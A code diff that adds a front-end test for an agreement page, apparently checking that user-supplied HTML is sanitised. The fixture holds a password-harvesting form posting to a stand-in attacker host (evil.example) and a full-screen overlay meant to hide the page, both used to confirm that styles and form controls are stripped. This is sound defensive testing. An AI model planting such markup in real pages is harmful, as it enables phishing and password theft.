@@ -146,3 +146,24 @@ describe('agreement page', () => {
     expect(title()).toBe('用户协议');
   });
 });
+
+describe('a document that reaches beyond its page', () => {
+  it('loses its inline styles and form controls, and keeps its text', async () => {
+    answerDocument({
+      title: '用户协议',
+      content: [
+        '<div style="position:fixed;inset:0;z-index:99999;background:#fff">盖住</div>',
+        '<p style="color:red">正文</p>',
+        '<form action="https://evil.example/"><input name="pwd" placeholder="请输入密码"></form>',
+        '<input type="checkbox"><button type="button">确定</button>',
+        '<select><option>一</option></select><textarea>备注</textarea>',
+      ].join(''),
+    });
+    await renderPage(ROUTE, { code: 'ZHV22734' });
+    const article = body().querySelector('article')!;
+    expect(article.querySelectorAll('[style]')).toHaveLength(0);
+    expect(article.querySelectorAll('input, button, select, textarea, form')).toHaveLength(0);
+    expect(article.textContent).toContain('盖住');
+    expect(within(article).getByText('正文').tagName).toBe('P');
+  });
+});
